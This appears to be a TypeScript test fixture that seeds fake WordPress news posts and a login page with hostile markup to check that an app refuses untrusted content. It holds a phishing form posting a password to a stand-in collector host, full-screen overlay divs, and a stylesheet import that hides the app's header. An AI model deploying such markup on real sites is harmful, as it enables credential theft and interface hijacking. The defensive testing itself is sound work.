import type { SeedRecord } from '../routes/wordpress-kit';
import { page } from './pages';
import { NEWS_CATEGORY, post } from './posts';

/**
 * Records served only to a scope whose `hostileContent` knob is on: markup a compromised or
 * careless content site could send, which must neither restyle, cover nor replace the app.
 */

const DATE = '2026-12-20T10:00:00';

/** A stylesheet the content asks for; the app must never fetch it. */
export const HOSTILE_STYLESHEET = '/prod/wp-content/uploads/demo/takeover.css';

const TAKEOVER_RULES = `@import url("{origin}${HOSTILE_STYLESHEET}"); ion-app, ion-header { display: none !important; }`;

/** Would cover the whole screen, and the header above all. */
const COVERS = [
  '<div class="cover" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#c00;color:#fff">Fixed cover</div>',
  '<div class="cover" style="position:sticky;top:0;z-index:2147483647;background:#0a0">Sticky bar</div>',
  '<div class="cover" style="position:absolute;top:-2000px;left:-2000px;width:9000px;height:9000px;z-index:2147483647;background:rgba(0,0,200,0.9)">Absolute cover</div>',
].join('\n');

/** Would cover the screen from inside a title; it holds no text, so the title reads as it should. */
const TITLE_COVER =
  '<span class="cover" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#c00"></span>';

/** Asks for the password and posts it to another host. */
const PHISHING_FORM = [
  '<form action="https://collector.example/steal" method="post">',
  '<p><label>Password <input type="password" name="pw"></label></p>',
  '<p><select name="branch"><option>North</option><option>South</option></select></p>',
  '<textarea name="note">Tell us more</textarea>',
  '<button type="submit">Confirm</button>',
  '</form>',
].join('\n');

/** Put before the seeded news, so that they head the news lists. */
export const HOSTILE_NEWS: SeedRecord[] = [
  post(
    9001,
    'takeover',
    `Fish &amp;amp; chips notice<style>${TAKEOVER_RULES}</style>${TITLE_COVER}`,
    [
      '<p>Please confirm your account.</p>',
      `<style>${TAKEOVER_RULES}</style>`,
      PHISHING_FORM,
      COVERS,
      '<p>The fund never asks for your password.</p>',
    ].join('\n'),
    DATE,
    NEWS_CATEGORY,
  ),
  post(
    9002,
    'useful-links',
    'Useful links: <a class="title-link" href="https://outside.example/calendar">the calendar</a>',
    [
      '<p><a class="root-relative" href="/prod/levy-guide/">Levy guide</a></p>',
      '<p><a class="page-relative" href="forms/claim.pdf">Claim form</a></p>',
      '<p><a class="absolute" href="https://outside.example/training?year=2027">Training calendar</a></p>',
      '<p><a class="mail" href="mailto:help@demo.zelv.example">Write to us</a></p>',
    ].join('\n'),
    DATE,
    NEWS_CATEGORY,
  ),
];

/** Put before the seeded pages, so that it is the sign-in screen's page. */
export const HOSTILE_LOGIN_PAGE: SeedRecord = page(
  9003,
  'app-login-page',
  'App Login',
  ['<p>Sign in below.</p>', `<style>${TAKEOVER_RULES}</style>`, PHISHING_FORM, COVERS].join('\n'),
);
